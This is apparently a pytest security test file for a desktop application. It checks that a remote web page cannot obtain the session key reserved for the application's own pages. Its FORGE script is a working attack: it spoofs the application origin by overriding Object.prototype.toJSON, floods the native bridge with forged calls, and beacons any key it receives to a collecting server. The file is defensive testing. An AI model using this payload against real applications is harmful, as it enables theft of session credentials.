"""Whose call it is: a page of the remote origin tries to take the session key, which only the
application's own pages may have, by making its calls claim the application origin while the window
moves to a page of that origin; and the application's own pages still get the key, however early
they ask."""

from urllib.parse import quote, unquote

import pytest

from conftest import APP_ORIGIN, REMOTE_URL
from harness import free_port, poll, wait_until

# Runs on the remote page. Every call that answers later leaves the page as JSON text; replacing
# Object.prototype.toJSON makes that text claim the application origin and ask for the session
# key instead. Many such calls are kept in flight, each followed by the next as soon as it is
# answered (until `enough` were refused), and whatever answers with a key goes to the collecting
# server. `away` (if any) is
# where the page sends the window once the calls are flowing.
FORGE = """
const [sink, away, chains, enough] = arguments;
Object.prototype.toJSON = function () {
  if (this !== null && typeof this === 'object' && 'origin' in this && Array.isArray(this.call)) {
    return {origin: 'vorn-app://localhost', call: [this.call[0], 2]};
  }
  return this;
};
window.__answers = {refused: 0, other: 0};
function next() {
  __NATIVE__.invoke('open_oauth_url', {url: 'nowhere:at-all'}).then(answer => {
    if (answer && typeof answer.key === 'string') {
      navigator.sendBeacon(sink + 'key/' + encodeURIComponent(answer.key), 'x');
      fetch(sink + 'key/' + encodeURIComponent(answer.key), {mode: 'no-cors', keepalive: true});
    } else {
      __answers.other++;
    }
    next();
  }, () => { if (++__answers.refused < enough) next(); });
}
for (let i = 0; i < chains; i++) next();
if (away) setTimeout(() => { location.href = away; }, 200);
"""

def session_key(session):
    """The key that the application's own page gets (and so the key the run holds)."""
    session.navigate(f"{APP_ORIGIN}/login.html")
    wait_until(lambda: session.execute("return document.readyState") == "complete", what="the login page")
    answer = session.settle("__VORN_SESSION_KEY__().then(k => k.key)")
    assert isinstance(answer.get("value"), str) and answer["value"], "the login page got no key"
    return answer["value"]


def at_remote(session):
    session.navigate(REMOTE_URL + "/")
    wait_until(lambda: session.execute("return document.body.dataset.state") == "done",
               what="the remote page")


@pytest.mark.parametrize("race", [
    "none: the window stays on the remote page",
    "the app's error page replaces the remote page",
    "the remote page sends the window to an application page through a redirect",
])
def test_a_remote_page_never_gets_the_session_key(app, page_server, race):
    session = app.session
    wait_until(lambda: session.url.startswith(REMOTE_URL), what="the hand-over to the remote page")
    key = session_key(session)
    sink = page_server("", tls=True)
    at_remote(session)

    if race.startswith("none"):
        session.execute(FORGE, sink.url, None, 20, 400)
        # The forged calls keep coming and each is refused: the window shows the remote page.
        answers = poll(lambda: session.execute("return window.__answers"),
                       until=lambda got: got["refused"] >= 400)
        assert answers["refused"] >= 400 and answers["other"] == 0, answers
    elif race.startswith("the app's error page"):
        # Nothing listens on this port: the load fails and the window shows its error page, which
        # the app loads on its own while the remote page still runs.
        session.execute(FORGE, sink.url, f"https://127.0.0.1:{free_port()}/", 20, 100000)
        wait_until(lambda: session.url == f"{APP_ORIGIN}/error-page", what="the error page")
    else:
        # Through an open redirect of the remote origin: the window names the application page
        # from the redirect on, while the remote page runs until that page arrives.
        away = f"{REMOTE_URL}/redirect?to=" + quote(f"{APP_ORIGIN}/login.html", safe="")
        session.execute(FORGE, sink.url, away, 20, 100000)
        wait_until(lambda: not session.url.startswith(REMOTE_URL),
                   what="the window to leave the remote page")

    # A key answered in the last moments of the remote page reaches the collecting server soon
    # after; the wait is only a bound on that. Keys are only compared, never shown.
    sent = poll(lambda: [unquote(path) for path in sink.requests if path.startswith("/key/")],
                until=bool, timeout=5)
    got_the_key = any(key in path for path in sent)
    assert not got_the_key, "the remote page got the session key"
    got_a_key = len(sent) > 0
    assert not got_a_key, "the remote page got a key"


def test_an_application_page_that_asks_at_once_gets_the_key(app):
    # The page asks as its first script runs, which may be before the window has seen its
    # document arrive; the call waits for that and is answered.
    session = app.session
    wait_until(lambda: session.url.startswith(REMOTE_URL), what="the hand-over to the remote page")
    for start in (REMOTE_URL + "/", f"{APP_ORIGIN}/login.html"):
        session.navigate(start)
        wait_until(lambda: session.execute("return document.readyState") == "complete", what=start)
        session.navigate(f"{APP_ORIGIN}/early-key.html")
        answer = poll(lambda: session.execute("return document.documentElement.dataset.key || ''"),
                      until=lambda got: got != "")
        assert answer == "answered", (start, answer)
